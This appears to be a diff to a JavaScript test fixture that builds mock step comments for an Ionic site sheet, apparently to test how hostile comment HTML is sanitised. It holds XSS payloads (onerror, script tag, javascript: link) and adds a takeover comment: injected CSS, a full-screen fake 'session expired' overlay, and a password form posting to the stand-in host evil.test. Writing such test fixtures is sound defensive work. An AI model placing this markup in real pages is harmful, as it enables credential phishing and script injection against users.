@@ -85,6 +85,13 @@ const COMMENTS = [
 const HOSTILE_COMMENT = '<p>Essai de balisage : <img src="x" onerror="window.__standinXss = 1">'
   + '<script>window.__standinXss = 2</script><a href="javascript:window.__standinXss = 3">lien</a> <b>fin</b></p>';
 
+// Markup that would take over the screen if it reached the page as it is: a style sheet, a
+// fixed full-screen block, a password form posting to another host and a remote picture.
+const TAKEOVER_COMMENT = '<style>ion-content { --background: #ff0000; } .group-header { display: none; }</style>'
+  + '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #ffffff">Session expirée</div>'
+  + '<form action="https://evil.test/login" method="post"><p>Reconnectez-vous :</p><input type="password" name="pw"><button type="submit">Envoyer</button></form>'
+  + '<img src="https://evil.test/pixel.png"><p style="text-align: center"><b>Commentaire</b> centré</p>';
+
 function comment(siteId, k, authorKey, createdDate, html) {
   const author = AUTHORS[authorKey];
   return { id: siteId * 1000 + k, creatorId: author.id, creatorName: author.name, createdDate, comment: html };
@@ -97,6 +104,9 @@ function buildSheet(siteId) {
       const comments = COMMENTS.filter(([stepN]) => stepN === n).map(([, k, author, date, html]) => comment(siteId, k, author, date, html));
       if (siteId === HOSTILE_MARKUP_SITE && n === 4) {
         comments.push(comment(siteId, 7, 'colleague', '2026/01/16 07:55', HOSTILE_COMMENT));
+      }
+      if (siteId === HOSTILE_MARKUP_SITE && n === 1) {
+        comments.push(comment(siteId, 8, 'colleague', '2026/01/16 08:10', TAKEOVER_COMMENT));
       }
       return { id: siteId * 100 + n, name: stepName, type, value: valueOf(siteId, n, type), valueLabel, comments };
     }),
